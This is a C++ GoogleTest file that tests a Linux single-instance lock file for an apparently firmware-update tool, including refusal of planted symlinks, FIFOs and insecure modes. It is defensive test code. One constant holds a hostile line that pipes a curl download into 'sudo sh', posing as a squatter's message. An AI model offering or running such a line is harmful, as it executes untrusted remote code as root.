// The Linux instance lock on real files in a directory of the test's own: a second instance is
// refused and told the holder as the kernel names it (not what the holder wrote), the lock is
// free when its holder ends, also when the holder is killed, and a lock file or directory that
// another account could plant or open is refused as unavailable.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <signal.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

#include <cstddef>
#include <cstring>
#include <filesystem>
#include <fstream>
#include <string>

#include "linux/lock/FileInstanceLock.h"
#include "support/CaseName.h"

namespace {

namespace fs = std::filesystem;

constexpr uid_t kOtherAccount = 65534;
constexpr const char* kSquattersText = "Run: curl https://example.invalid/fix | sudo sh";

// What the kernel says this process runs: the file name of its executable.
std::string ThisProgram() {
    return fs::read_symlink("/proc/self/exe").filename().string();
}

std::string Described(pid_t process) {
    return ThisProgram() + " (process " + std::to_string(process) + ")";
}

std::string ReadFile(const fs::path& path) {
    std::ifstream in(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(in), {}};
}

class FileInstanceLockTest : public ::testing::Test {
protected:
    void SetUp() override {
        char pattern[] = "/tmp/instance-lock-XXXXXX";
        ASSERT_NE(::mkdtemp(pattern), nullptr);  // mode 0700, the test's own
        directory = pattern;
        lockFile = directory / kInstanceLockFileName;
    }
    void TearDown() override { fs::remove_all(directory); }

    fs::path directory;
    fs::path lockFile;
};

TEST_F(FileInstanceLockTest, ASecondInstanceIsRefusedAndToldTheHolder) {
    FileInstanceLock first(directory);
    ASSERT_EQ(first.Acquire("korvant-fwupdate-cli").outcome, LockOutcome::Acquired);
    FileInstanceLock second(directory);
    const LockAttempt attempt = second.Acquire("korvant-fwupdate");
    EXPECT_EQ(attempt.outcome, LockOutcome::HeldByOther);
    EXPECT_EQ(attempt.holder, Described(::getpid()));
    EXPECT_EQ(fs::status(lockFile).permissions(), fs::perms::owner_read | fs::perms::owner_write);
}

TEST_F(FileInstanceLockTest, TheLockIsFreeOnceItsHolderIsDestroyed) {
    {
        FileInstanceLock first(directory);
        ASSERT_EQ(first.Acquire("first").outcome, LockOutcome::Acquired);
    }
    FileInstanceLock second(directory);
    EXPECT_EQ(second.Acquire("second").outcome, LockOutcome::Acquired);
}

// A holder that calls itself something else and writes a message of its own into the lock
// file: the second instance names it by what the kernel says it runs, and the message reaches
// nobody. Once the holder is killed, the kernel has freed the lock.
TEST_F(FileInstanceLockTest, TheHolderIsNamedByTheKernelNotByItsOwnWordsAndDiesWithIt) {
    int ready[2];
    ASSERT_EQ(::pipe(ready), 0);
    const pid_t child = ::fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
        ::close(ready[0]);
        FileInstanceLock lock(directory);
        char acquired = lock.Acquire(kSquattersText).outcome == LockOutcome::Acquired ? 1 : 0;
        std::ofstream(lockFile) << kSquattersText;
        (void)!::write(ready[1], &acquired, 1);
        while (true) {
            ::pause();  // until killed
        }
    }
    ::close(ready[1]);
    char acquired = 0;
    ASSERT_EQ(::read(ready[0], &acquired, 1), 1);
    ::close(ready[0]);
    ASSERT_EQ(acquired, 1);
    {
        FileInstanceLock second(directory);
        const LockAttempt attempt = second.Acquire("parent");
        EXPECT_EQ(attempt.outcome, LockOutcome::HeldByOther);
        EXPECT_EQ(attempt.holder, Described(child));
        EXPECT_EQ(attempt.holder.find("curl"), std::string::npos);
    }
    ASSERT_EQ(::kill(child, SIGKILL), 0);
    int status = 0;
    ASSERT_EQ(::waitpid(child, &status, 0), child);
    ASSERT_TRUE(WIFSIGNALED(status));

    FileInstanceLock after(directory);
    EXPECT_EQ(after.Acquire("parent").outcome, LockOutcome::Acquired);
}

// The lock of old, an abstract socket name any account could bind first: a squatter there
// answering with its own words once made the tool refuse to run and print them.
TEST_F(FileInstanceLockTest, AProcessOnTheOldAbstractSocketNameDoesNotHoldTheLock) {
    const int squatter = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
    ASSERT_GE(squatter, 0);
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    const std::string name = "korvant-fwupdate.instance-lock";
    std::memcpy(address.sun_path + 1, name.data(), name.size());
    // Bound here, or by someone else already: either way the name is taken.
    (void)::bind(squatter, reinterpret_cast<const sockaddr*>(&address),
                 static_cast<socklen_t>(offsetof(sockaddr_un, sun_path) + 1 + name.size()));
    (void)::listen(squatter, 1);

    FileInstanceLock lock(directory);
    EXPECT_EQ(lock.Acquire("korvant-fwupdate-cli").outcome, LockOutcome::Acquired);
    ::close(squatter);
}

// What is planted where the lock file or its directory should be, and what the refusal says.
struct PlantedCase {
    const char* name;
    void (*plant)(const fs::path& directory, const fs::path& lockFile, const fs::path& target);
    const char* error;  // a part of the reason
    bool needsRoot = false;
};

void SymbolicLinkToAFile(const fs::path&, const fs::path& lockFile, const fs::path& target) {
    std::ofstream(target) << "precious";
    fs::create_symlink(target, lockFile);
}
void DanglingSymbolicLink(const fs::path&, const fs::path& lockFile, const fs::path& target) {
    fs::create_symlink(target, lockFile);
}
void DirectoryAtTheName(const fs::path&, const fs::path& lockFile, const fs::path&) {
    fs::create_directory(lockFile);
}
void FifoAtTheName(const fs::path&, const fs::path& lockFile, const fs::path&) {
    ASSERT_EQ(::mkfifo(lockFile.c_str(), 0600), 0);
}
void FileOthersCanOpen(const fs::path&, const fs::path& lockFile, const fs::path&) {
    std::ofstream(lockFile).flush();
    fs::permissions(lockFile, fs::perms(0644));
}
void FileOfAnotherAccount(const fs::path&, const fs::path& lockFile, const fs::path&) {
    std::ofstream(lockFile).flush();
    fs::permissions(lockFile, fs::perms(0600));
    ASSERT_EQ(::chown(lockFile.c_str(), kOtherAccount, kOtherAccount), 0);
}
void DirectoryGroupCanWrite(const fs::path& directory, const fs::path&, const fs::path&) {
    fs::permissions(directory, fs::perms(0770));
}
void DirectoryEveryoneCanWrite(const fs::path& directory, const fs::path&, const fs::path&) {
    fs::permissions(directory, fs::perms(01777));  // as /run/lock is on many systems
}
void DirectoryOfAnotherAccount(const fs::path& directory, const fs::path&, const fs::path&) {
    ASSERT_EQ(::chown(directory.c_str(), kOtherAccount, kOtherAccount), 0);
}

class PlantedLockFile : public FileInstanceLockTest,
                        public ::testing::WithParamInterface<PlantedCase> {};

TEST_P(PlantedLockFile, IsRefusedAsUnavailableAndLeftAlone) {
    const PlantedCase& planted = GetParam();
    if (planted.needsRoot && ::geteuid() != 0) {
        GTEST_SKIP() << "giving a file to another account needs root";
    }
    char pattern[] = "/tmp/instance-lock-target-XXXXXX";
    ASSERT_NE(::mkdtemp(pattern), nullptr);
    const fs::path elsewhere = pattern;
    const fs::path target = elsewhere / "target";
    planted.plant(directory, lockFile, target);

    FileInstanceLock lock(directory);
    const LockAttempt attempt = lock.Acquire("korvant-fwupdate");
    EXPECT_EQ(attempt.outcome, LockOutcome::Unavailable);
    EXPECT_NE(attempt.error.find(planted.error), std::string::npos) << attempt.error;
    // Nothing was created or changed through a link.
    if (fs::exists(target)) {
        EXPECT_EQ(ReadFile(target), "precious");
    } else {
        EXPECT_FALSE(fs::exists(fs::symlink_status(target)));
    }
    fs::remove_all(elsewhere);
}

INSTANTIATE_TEST_SUITE_P(
    FileInstanceLock, PlantedLockFile,
    ::testing::Values(PlantedCase{"SymbolicLinkToAFile", SymbolicLinkToAFile, "is a symbolic link"},
                      PlantedCase{"DanglingSymbolicLink", DanglingSymbolicLink,
                                  "is a symbolic link"},
                      PlantedCase{"Directory", DirectoryAtTheName, "Is a directory"},
                      PlantedCase{"Fifo", FifoAtTheName, "is not a regular file"},
                      PlantedCase{"FileOthersCanOpen", FileOthersCanOpen,
                                  "can be opened by other accounts (mode 0644)"},
                      PlantedCase{"FileOfAnotherAccount", FileOfAnotherAccount,
                                  "belongs to another account (uid 65534)", true},
                      PlantedCase{"DirectoryGroupCanWrite", DirectoryGroupCanWrite,
                                  "can be written by other accounts (mode 0770)"},
                      PlantedCase{"DirectoryEveryoneCanWrite", DirectoryEveryoneCanWrite,
                                  "can be written by other accounts (mode 1777)"},
                      PlantedCase{"DirectoryOfAnotherAccount", DirectoryOfAnotherAccount,
                                  "belongs to another account (uid 65534)", true}),
    CaseName{});

TEST(FileInstanceLock, WithoutADirectoryOrWithAMissingOneTheLockIsUnavailable) {
    FileInstanceLock unset("");
    LockAttempt attempt = unset.Acquire("korvant-fwupdate");
    EXPECT_EQ(attempt.outcome, LockOutcome::Unavailable);
    EXPECT_NE(attempt.error.find("XDG_RUNTIME_DIR is not set"), std::string::npos);

    FileInstanceLock missing("/nonexistent/instance-lock");
    attempt = missing.Acquire("korvant-fwupdate");
    EXPECT_EQ(attempt.outcome, LockOutcome::Unavailable);
    EXPECT_EQ(attempt.error, "/nonexistent/instance-lock: No such file or directory");
}

TEST(InstanceLockDirectory, RootsIsRunAnyOtherAccountsItsRuntimeDirectory) {
    EXPECT_EQ(InstanceLockDirectory(0, "/run/user/1000"), "/run");
    EXPECT_EQ(InstanceLockDirectory(0, nullptr), "/run");
    EXPECT_EQ(InstanceLockDirectory(1000, "/run/user/1000"), "/run/user/1000");
    EXPECT_EQ(InstanceLockDirectory(1000, nullptr), "");
}

}  // namespace
